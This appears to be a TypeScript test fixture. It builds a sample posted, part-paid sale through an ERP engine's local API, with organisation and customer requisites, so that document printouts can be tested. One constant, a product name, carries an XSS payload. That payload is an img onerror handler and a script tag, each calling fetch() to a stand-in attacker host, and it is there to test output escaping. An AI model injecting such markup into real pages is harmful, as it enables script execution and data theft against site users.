// A posted, part-paid sale made through the device engine's own entry, with requisites on both
// sides and a product name full of markup, for the printout's tests.
import { initializeLocalWorkspace, localErpRequest } from "@/erp-engine";

import type { PrintableDocument, PrintableWorkspace } from "../document-html";

/** A product name that would load an image and run a script if it ever reached the page raw. */
export const HOSTILE_NAME =
  'Монитор 27" <img src="https://evil.test/pixel.png" onerror="fetch(\'https://evil.test/e\')"><script>fetch("https://evil.test/s")</script>';

export const ORGANIZATION = {
  name: "ООО «Орвейн Тест» & Partners",
  stir: "301234567",
  address: "Ташкент, ул. Амира Темура, 1",
  bank: "АКБ «Тест Банк»",
  mfo: "00014",
  account: "20208000900100001001",
};

export const CUSTOMER = {
  name: 'Kafe "Bahor" MChJ',
  stir: "305555555",
  address: "Samarqand, Registon ko\u2018chasi, 7",
  bank: "Ipak Yo\u2018li Bank",
  mfo: "01041",
  account: "20208000400500007007",
};

export interface SampleSale {
  doc: PrintableDocument & { id: string; number: string };
  state: PrintableWorkspace;
}

let keys = 0;
function key(): string {
  keys += 1;
  return `print-sample-${keys}`;
}

async function send<T>(path: string, method: string, body: Record<string, unknown>): Promise<T> {
  return (await localErpRequest(path, { method, body: { idempotencyKey: key(), ...body } })) as T;
}

type Reply<K extends string> = Record<K, { id: string }>;

/** Builds the sale on the key-value store in force (a fresh memory store in tests). */
export async function buildSampleSale(): Promise<SampleSale> {
  await initializeLocalWorkspace();
  await send("/settings", "PATCH", { organization: ORGANIZATION });
  const customer = await send<Reply<"record">>("/counterparties", "POST", {
    ...CUSTOMER,
    type: "customer",
  });
  const contract = await send<Reply<"record">>("/contracts", "POST", {
    counterpartyId: customer.record.id,
    number: "D-2026/07",
    date: "2026-11-02",
    purpose: "Поставка компьютерной техники",
  });
  const state0 = (await localErpRequest("/state?limit=500")) as Required<PrintableWorkspace>;
  const [laptop, , , cable] = state0.products as { id: string }[];
  const supplier = state0.counterparties.find((party) => party.name === "TECH SUPPLY · DEMO");
  const main = state0.warehouses[0] as { id: string };
  const monitor = await send<Reply<"record">>("/products", "POST", {
    sku: "MON-27",
    name: HOSTILE_NAME,
    unit: "pcs",
    salePrice: "2750000.50",
    purchasePrice: "2100000",
  });
  await send("/documents", "POST", {
    kind: "PURCHASE",
    date: "2026-12-01",
    counterpartyId: supplier?.id,
    post: true,
    lines: [
      { productId: monitor.record.id, warehouseId: main.id, quantity: "5", unitPrice: "2100000" },
    ],
  });
  const sale = await send<Reply<"document">>("/documents", "POST", {
    kind: "SALE",
    date: "2026-12-17",
    counterpartyId: customer.record.id,
    contractId: contract.record.id,
    purpose: "Поставка по счёту № 41\nот 15.12.2026",
    post: true,
    lines: [
      {
        productId: laptop?.id,
        warehouseId: main.id,
        quantity: "2",
        unitPrice: "5000000",
        vatRate: "12",
      },
      {
        productId: monitor.record.id,
        warehouseId: main.id,
        quantity: "1",
        unitPrice: "2750000.50",
        discount: "1000.25",
        vatRate: "12",
      },
      { productId: cable?.id, warehouseId: main.id, quantity: "12.5", unitPrice: "8500" },
    ],
  });
  await send("/payments", "POST", {
    documentId: sale.document.id,
    date: "2026-12-17",
    amount: "1000000",
    method: "CASH",
  });
  const { document } = (await localErpRequest(`/documents/${sale.document.id}`)) as {
    document: SampleSale["doc"];
  };
  const state = (await localErpRequest("/state?limit=500")) as PrintableWorkspace;
  return { doc: document, state };
}
